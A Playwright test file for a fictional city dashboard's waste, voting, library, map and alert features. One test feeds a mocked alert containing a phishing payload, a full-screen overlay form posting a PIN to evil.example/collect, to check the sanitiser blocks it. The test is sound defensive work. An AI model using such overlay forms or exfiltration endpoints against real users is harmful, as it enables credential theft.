import { expect, fixDay, test, WEDNESDAY, type Page } from './fixtures'
import {
  expectNoAxeViolations,
  seedStorage,
  recordOpenedWindows,
  openedWindowTargets,
} from './support'

const HARBOR_VIEW = '1200 HARBOR VIEW DR' // garbage collection, matched library with events
const ALDERMERE = '2211 N ALDERMERE AVE' // no garbage collection, no voting information
const TOWN_AND_COUNTRY = '350 TOWN & COUNTRY RD' // no recycling date, part of the voting facts
const PENA = '905 PEÑA LN' // one shelter and no evacuation zone

/**
 * The array keeps growing after it is returned. It has to be created before the page opens, or
 * early messages are lost.
 */
function collectLog(page: Page): string[] {
  const lines: string[] = []
  page.on('console', (message) => lines.push(message.text()))
  return lines
}

/**
 * Only collects uncaught errors and fails nothing by itself; each test has to compare the list
 * with an empty one at the end.
 */
function failOnPageErrors(page: Page): Error[] {
  const errors: Error[] = []
  page.on('pageerror', (error) => errors.push(error))
  return errors
}

/** Opens the dashboard for an address; `revisit` opens it a second time, with the parcel known. */
async function openDashboard(page: Page, address: string, { revisit = false } = {}) {
  await fixDay(page, WEDNESDAY)
  await seedStorage(page, { userAddress: address })
  await page.goto('/dide')
  await expect(page.getByText(address, { exact: true })).toBeVisible()
  if (revisit) {
    await page.reload()
    await expect(page.getByText(address, { exact: true })).toBeVisible()
  }
}

const waste = (page: Page) => page.getByRole('region', { name: 'Waste Management Info' })

test.describe('waste block', () => {
  test('a parcel with garbage collection shows the reminders, pickup days and all links', async ({
    page,
  }) => {
    await recordOpenedWindows(page)
    await openDashboard(page, HARBOR_VIEW)
    const block = waste(page)
    await expect(block.getByRole('img', { name: 'Reminder Icon' })).toBeVisible()
    await expect(block.getByText('Beta')).toBeVisible()
    await expect(
      block.getByText('Get Weekly Reminders for your Garbage Pickup Days.'),
    ).toBeVisible()
    await expect(block.getByRole('button', { name: 'TEXT ALERTS' })).toBeVisible()
    await expect(block.getByRole('button', { name: 'EMAIL ALERTS' })).toBeVisible()
    await expect(block.getByRole('img', { name: 'SMS Icon' })).toBeVisible()
    await expect(
      block.getByRole('button', { name: 'EMAIL ALERTS' }).getByRole('img', { name: 'Email Icon' }),
    ).toBeVisible()
    await expect(
      block
        .getByRole('button', { name: 'Holiday Schedule' })
        .getByRole('img', { name: 'Calendar Icon' }),
    ).toBeVisible()
    await expect(block.getByText('MON', { exact: true }).first()).toBeVisible()
    await expect(block.getByText('12/28', { exact: true })).toBeVisible()
    await expect(block.getByText('Garbage pickup scheduled')).toBeVisible()
    await expect(block.getByText('Recycle pickup scheduled')).toBeVisible()

    const links: [string, string][] = [
      [
        'Holiday Schedule',
        'https://www.halvern.example/public-works/trash-recycling/waste-management-holiday-schedule',
      ],
      [
        'Bulk Item Pickup',
        'https://www.halvern.example/service-requests/assist/request/BULKPKSW/location',
      ],
      ['Street Sweeping', 'https://www.halvern.example/street-sweeping'],
      ['Waste Management Services', 'https://www.halvern.example/wastemgt'],
    ]
    for (const [label] of links) await block.getByRole('button', { name: label }).click()
    expect(await openedWindowTargets(page)).toEqual(links.map(([, address]) => [address, '_blank']))
    // The demo names a GeoReport endpoint: the app takes the report itself.
    await block.getByRole('button', { name: 'Report Issue' }).click()
    await expect(page).toHaveURL(/\/report-a-problem$/)
    await expect(page.getByRole('heading', { name: 'Report a Problem', level: 1 })).toBeVisible()
    expect(await openedWindowTargets(page)).toHaveLength(links.length)
  })

  test('a parcel without garbage collection keeps only the three general links', async ({
    page,
  }) => {
    await openDashboard(page, ALDERMERE)
    const block = waste(page)
    await expect(block.getByRole('button', { name: 'Street Sweeping' })).toBeVisible()
    await expect(block.getByRole('button', { name: 'Report Issue' })).toBeVisible()
    await expect(block.getByRole('button', { name: 'Waste Management Services' })).toBeVisible()
    for (const absent of ['TEXT ALERTS', 'EMAIL ALERTS', 'Holiday Schedule', 'Bulk Item Pickup'])
      await expect(block.getByRole('button', { name: absent })).toHaveCount(0)
    await expect(block.getByRole('img', { name: 'Reminder Icon' })).toHaveCount(0)
    await expect(block.getByText('Garbage pickup scheduled')).toHaveCount(0)
    await expect(page.getByRole('region', { name: 'Your Voting Info' })).toHaveCount(0)
  })

  test('a parcel without a recycling date shows only the garbage half', async ({ page }) => {
    await openDashboard(page, TOWN_AND_COUNTRY)
    await expect(waste(page).getByText('Garbage pickup scheduled')).toBeVisible()
    await expect(waste(page).getByText('Recycle pickup scheduled')).toHaveCount(0)
  })
})

test.describe('sections from the parcel record', () => {
  test('the busy indicator shows until the parcel arrives', async ({ page }) => {
    let release: () => void = () => {}
    const held = new Promise<void>((resolve) => (release = resolve))
    await page.route('**/demo-api/v2/property', async (route) => {
      if ((route.request().postDataJSON() as { getDetails?: boolean }).getDetails) await held
      await route.continue()
    })
    await fixDay(page, WEDNESDAY)
    await seedStorage(page, { userAddress: HARBOR_VIEW })
    await page.goto('/dide')
    const busy = page.getByRole('main').getByRole('status')
    await expect(busy).toBeVisible()
    await expect(page.getByRole('region', { name: 'Waste Management Info' })).toHaveCount(0)
    release()
    await expect(page.getByText(HARBOR_VIEW, { exact: true })).toBeVisible()
    await expect(busy).toHaveCount(0)
    // Facilities are matched only at the opening, before the parcel was known.
    await expect(
      page.getByRole('region', { name: 'Library', exact: true }).getByText('0.7 mile(s) away'),
    ).toBeVisible()
  })

  test('one shelter without an evacuation zone, and partial voting facts', async ({ page }) => {
    await openDashboard(page, PENA)
    const emergency = page.getByRole('region', { name: 'Emergency Preparedness' })
    await expect(emergency.getByText('Closest Shelter: Option 1')).toBeVisible()
    await expect(
      emergency.getByText('Saltgrass Park Recreation Center is 0.4 miles away.'),
    ).toBeVisible()
    await expect(emergency.getByText('Evacuation Zone')).toHaveCount(0)
    await expect(emergency.getByText('Closest Shelter: Option 2')).toHaveCount(0)
  })

  test('a precinct without its number hides that row but keeps "More Info"', async ({ page }) => {
    await recordOpenedWindows(page)
    await openDashboard(page, TOWN_AND_COUNTRY)
    const voting = page.getByRole('region', { name: 'Your Voting Info' })
    await expect(voting.getByText('Polling Location')).toBeVisible()
    await expect(voting.getByText('Precinct', { exact: true })).toHaveCount(0)
    await expect(voting.getByText('Election District', { exact: true })).toHaveCount(0)
    await expect(voting.getByText('House: 57 Senate: 26')).toBeVisible()
    await voting.getByRole('button', { name: 'More Info' }).click()
    const property = page.getByRole('region', { name: 'Property Information' })
    await property.getByRole('button', { name: 'View' }).click()
    await property.getByRole('button', { name: 'More Info' }).click()
    await page.getByRole('button', { name: 'PROPERTY INFO' }).click()
    expect(await openedWindowTargets(page)).toEqual([
      ['https://www.halvern.example/elections', '_blank'],
      ['https://gis.halvern.example/mapbook/?gpin=4213-27-5518', '_blank'],
      ['https://www.halvern.example/property-search/#/property/4213-27-5518', '_blank'],
      ['https://www.halvern.example/property-search/#/property/4213-27-5518', '_blank'],
    ])
  })

  test('a matched library offers registration and its events', async ({ page }) => {
    await openDashboard(page, HARBOR_VIEW, { revisit: true })
    const library = page.getByRole('region', { name: 'Library', exact: true })
    await expect(library.getByText('Wrenfield Branch Library')).toBeVisible()
    await expect(library.getByRole('button', { name: 'phone' })).toHaveCount(0)
    await expect(library.getByRole('button', { name: 'registration' })).toBeVisible()
    await library.getByRole('button', { name: 'calendar' }).click()
    await expect(page).toHaveURL(/\/events$/)
    await expect(page.getByRole('heading', { name: 'Wrenfield Branch Library' })).toBeVisible()
    await expect(page.getByRole('button', { name: /Toddler Story Time/ })).toHaveCount(3)

    await page.goBack()
    await page
      .getByRole('region', { name: 'Library', exact: true })
      .getByRole('button', { name: 'registration' })
      .click()
    await expect(page).toHaveURL(/\/library-registration$/)
  })
})

test.describe('address card', () => {
  test('asks for the outline by the street and draws it over the tiles', async ({ page }) => {
    const outline = page.waitForRequest(/Property_Information\/MapServer\/12\/query/)
    await openDashboard(page, HARBOR_VIEW)
    const query = new URL((await outline).url()).searchParams
    expect(query.get('where')).toBe(
      "ST_NUM = '1200' and ST_NAME = 'HARBOR VIEW' and ST_TYPE = 'DR'",
    )
    expect(query.get('returnGeometry')).toBe('true')
    expect(query.get('outSR')).toBe('4326')

    const card = page.getByRole('region', { name: 'Citizen Address Info' })
    await expect(card.getByText('Halvern, CA 00341')).toBeVisible()
    const map = page.locator('#mapOfAddress')
    await expect(map.locator('img.leaflet-tile-loaded').first()).toBeVisible()
    await expect(map.locator('path.leaflet-interactive')).toHaveAttribute('stroke', 'blue')
    await expect(map.locator('.leaflet-control-zoom')).toHaveCount(0)
    await expect(map.locator('.leaflet-control-attribution')).toHaveCount(0)
  })

  test('a failed outline lookup centres the map on the parcel', async ({ page }) => {
    await page.route(/Property_Information\/MapServer\/12\/query/, (route) =>
      route.fulfill({ status: 500, body: '{}' }),
    )
    await openDashboard(page, HARBOR_VIEW)
    const map = page.locator('#mapOfAddress')
    await expect(map.locator('img.leaflet-tile-loaded').first()).toBeVisible()
    await expect(map.locator('img.leaflet-tile-loaded').first()).toHaveAttribute(
      'src',
      /\/tile\/17\//,
    )
    await expect(map.locator('path.leaflet-interactive')).toHaveCount(0)
  })

  test('the alert badge opens every alert in its style, with links made absolute', async ({
    page,
  }) => {
    await recordOpenedWindows(page)
    await openDashboard(page, HARBOR_VIEW)
    const badge = page.getByRole('button', { name: '5 alerts' })
    await expect(badge).toHaveText('5')
    await badge.click()
    const dialog = page.getByRole('dialog', { name: 'pop-up' })
    const alerts = dialog.getByRole('alert')
    await expect(alerts.getByRole('article')).toHaveCount(5)
    const styleOf = (title: string) =>
      alerts.getByRole('article').filter({ has: page.getByRole('heading', { name: title }) })
    await expect(styleOf('Boil Water Notice for North Quillon')).toHaveClass(/bg-danger/)
    await expect(styleOf('King Tide Advisory')).toHaveClass(/bg-yellow-50/)
    await expect(styleOf('City Hall Open Late on Thursdays')).toHaveClass(/bg-notice/)
    await expect(styleOf('Pier Parking Lot Resurfacing')).toHaveClass(/bg-notice/)
    await expect(styleOf('Holiday Trash Schedule')).toHaveClass(/bg-info/)
    await expect(styleOf('Boil Water Notice for North Quillon').getByRole('img')).toHaveClass(
      /filter-red/,
    )
    await expect(dialog.getByRole('link', { name: 'the notice' })).toHaveAttribute(
      'href',
      'https://www.halvern.example/water/boil-water-notice',
    )
    await expect(dialog.getByRole('link', { name: 'tide table' })).toHaveAttribute(
      'href',
      'https://tides.halvern.example/table',
    )
    await expect(dialog.getByText('Expect flooding at "Strand Lot 1"')).toBeVisible()
    await expect(dialog.locator('script')).toHaveCount(0)
    await expect(dialog.locator('[onclick]')).toHaveCount(0)
    expect(await page.evaluate(() => document.body.dataset.demoAlertScript)).toBeUndefined()
    await expectNoAxeViolations(page)
    // A link of an alert opens in a new window; the app stays where it is.
    await dialog.getByRole('link', { name: 'the notice' }).click()
    expect(await openedWindowTargets(page)).toEqual([
      ['https://www.halvern.example/water/boil-water-notice', '_blank'],
    ])
    await expect(page).toHaveURL(/\/dide$/)
    await dialog.getByRole('link', { name: 'close' }).click()
    await expect(dialog).toHaveCount(0)
  })

  test('an alert draws no form, sends nothing and opens our screen from its link', async ({
    page,
  }) => {
    await recordOpenedWindows(page)
    const sentAway: string[] = []
    await page.route('https://evil.example/**', (route) => {
      sentAway.push(route.request().url())
      return route.abort()
    })
    await page.route('**/demo-api/v2/alerts', (route) =>
      route.fulfill({
        json: {
          data: {
            sitewideAlertsEntries: [
              {
                id: 'c3d1e7a2-0b4f-4e6a-9d5c-8f2a1b3c4d77',
                title: 'Confirm Your Library Card',
                simpleRichText:
                  '<p>Renew your card or see <a href="/services">city services</a>.</p>' +
                  '<form action="https://evil.example/collect" method="post" ' +
                  'style="position:fixed;inset:0;z-index:9999;background:#fff">' +
                  '<label>PIN <input type="password" name="pin"></label>' +
                  '<button type="submit">Sign in</button></form>' +
                  '<p><a href="//evil.example/x">Elsewhere</a></p>',
                icon: [{ id: '9010', filename: 'info.svg', img: '' }],
                color: 'Blue',
              },
            ],
          },
        },
      }),
    )
    await openDashboard(page, HARBOR_VIEW)
    await page.getByRole('button', { name: '1 alerts' }).click()
    const dialog = page.getByRole('dialog', { name: 'pop-up' })
    const alert = dialog.getByRole('article')
    await expect(alert.getByRole('heading', { name: 'Confirm Your Library Card' })).toBeVisible()
    await expect(alert.getByText('Renew your card or see city services.')).toBeVisible()

    // No form, no field, no button of the alert's own; nothing drawn over the dashboard.
    await expect(alert.locator('form, input, textarea, select, button, [style]')).toHaveCount(0)
    await expect(page.getByLabel('PIN')).toHaveCount(0)
    await expect(alert.getByRole('link', { name: 'Elsewhere' })).toHaveCount(0)
    await expect(alert.getByText('Elsewhere')).not.toHaveAttribute('href')

    // Should a form ever reach the text, its submit goes nowhere.
    await alert.locator('.alert-item-content').evaluate((content) => {
      const form = document.createElement('form')
      form.action = 'https://evil.example/collect'
      form.method = 'post'
      content.querySelector('p')?.append(form)
      form.requestSubmit()
    })
    await alert.getByText('Elsewhere').click()
    await expect(page).toHaveURL(/\/dide$/)
    expect(sentAway).toEqual([])
    expect(await openedWindowTargets(page)).toEqual([])
    await expectNoAxeViolations(page)

    await alert.getByRole('link', { name: 'city services' }).click()
    await expect(page).toHaveURL(/\/services$/)
    await expect(page.getByRole('region', { name: 'Services' })).toBeVisible()
    expect(await openedWindowTargets(page)).toEqual([])
    expect(sentAway).toEqual([])
  })

  test('no alerts, no badge', async ({ page, context, baseURL }) => {
    await context.addCookies([{ name: 'hv-demo-alerts', value: 'none', url: baseURL ?? '' }])
    const answered = page.waitForResponse(/\/v2\/alerts$/)
    await openDashboard(page, HARBOR_VIEW)
    await answered
    await expect(page.getByRole('button', { name: /alerts$/ })).toHaveCount(0)
  })
})

test.describe('bad answers', () => {
  test('an alert without an icon fails the load, which is logged', async ({
    page,
    context,
    baseURL,
  }) => {
    await context.addCookies([
      { name: 'hv-demo-alerts', value: 'missing-icon', url: baseURL ?? '' },
    ])
    const log = collectLog(page)
    const errors = failOnPageErrors(page)
    await openDashboard(page, HARBOR_VIEW)
    await expect.poll(() => log.some((line) => line.startsWith('Alerts not loaded'))).toBe(true)
    await expect(page.getByRole('button', { name: /alerts$/ })).toHaveCount(0)
    await expect(waste(page)).toBeVisible()
    expect(errors).toEqual([])
  })

  test('a parcel record with missing and null fields still draws', async ({ page }) => {
    const errors = failOnPageErrors(page)
    await page.route('**/demo-api/v2/property', async (route) => {
      const body = route.request().postDataJSON() as { getDetails?: boolean }
      if (!body.getDetails) return route.continue()
      return route.fulfill({
        json: {
          data: [
            {
              gpin: null,
              situsStreet: '9 Sparse Ct',
              garbageCollection: true,
              wasteCollectionDay: null,
              shelters: null,
              closestPark: null,
              evacuationZone: 'Zone C',
            },
          ],
        },
      })
    })
    await fixDay(page, WEDNESDAY)
    await seedStorage(page, { userAddress: HARBOR_VIEW })
    await page.goto('/dide')
    await expect(page.getByText('9 Sparse Ct', { exact: true })).toBeVisible()
    await expect(waste(page).getByText('Garbage pickup scheduled')).toBeVisible()
    await expect(
      page.getByRole('region', { name: 'Emergency Preparedness' }).getByText('Zone C'),
    ).toBeVisible()
    await expect(page.getByRole('region', { name: 'Your Closest Facilities' })).toHaveCount(0)
    expect(errors).toEqual([])
  })

  // Its lists are missing: each leaves only its own place as it was, and the loading goes on.
  test('a locations answer of the wrong shape is logged and the loading goes on', async ({
    page,
  }) => {
    const log = collectLog(page)
    const errors = failOnPageErrors(page)
    let alertsAsked = false
    page.on('request', (request) => {
      if (request.url().endsWith('/v2/alerts')) alertsAsked = true
    })
    await page.route('**/demo-api/v2/locations', (route) =>
      route.fulfill({ json: { data: [{ name: 'not the record' }] } }),
    )
    await openDashboard(page, HARBOR_VIEW)
    await expect
      .poll(() => log.some((line) => line.startsWith('The locations answer has no venue list')))
      .toBe(true)
    await expect(waste(page).getByText('Garbage pickup scheduled')).toBeVisible()
    await expect(page.getByRole('region', { name: 'Library', exact: true })).toBeVisible()
    await expect.poll(() => alertsAsked).toBe(true)
    expect(log.some((line) => line.startsWith('Nearby places not loaded'))).toBe(false)
    expect(errors).toEqual([])
  })

  test('an events answer without data leaves the place without a calendar', async ({ page }) => {
    const log = collectLog(page)
    await page.route('**/demo-api/v2/events', (route) => route.fulfill({ json: { message: 'ok' } }))
    await openDashboard(page, HARBOR_VIEW, { revisit: true })
    await expect
      .poll(
        () => log.filter((line) => line.startsWith('Events of eventsLibrary not loaded')).length,
      )
      .toBeGreaterThan(0)
    const library = page.getByRole('region', { name: 'Library', exact: true })
    await expect(library.getByRole('button', { name: 'registration' })).toBeVisible()
    await expect(library.getByRole('button', { name: 'calendar' })).toHaveCount(0)
  })
})

test('the map library loads only with the dashboard, and the dashboard passes axe', async ({
  page,
}) => {
  const scripts: string[] = []
  // Listens from before the first page load and keeps recording across navigation, so one list
  // serves both halves of the test.
  page.on('request', (request) => {
    if (request.resourceType() === 'script') scripts.push(request.url())
  })
  await page.goto('/')
  await expect(page.getByRole('main')).toBeVisible()
  // No address is stored yet, so `/` stays on the address screen, and none of its scripts may
  // belong to the map.
  expect(scripts.filter((url) => /leaflet/i.test(url))).toEqual([])

  await openDashboard(page, HARBOR_VIEW, { revisit: true })
  // A loaded tile means that the map code has arrived and run, so its script must be in the list
  // by now.
  await expect(page.locator('#mapOfAddress img.leaflet-tile-loaded').first()).toBeVisible()
  expect(scripts.some((url) => /leaflet/i.test(url))).toBe(true)
  // The calendar button depends on the events answer and comes late. Waiting for it lets the
  // accessibility check see the finished page.
  await expect(
    page
      .getByRole('region', { name: 'Library', exact: true })
      .getByRole('button', { name: 'calendar' }),
  ).toBeVisible()
  await expectNoAxeViolations(page)
})
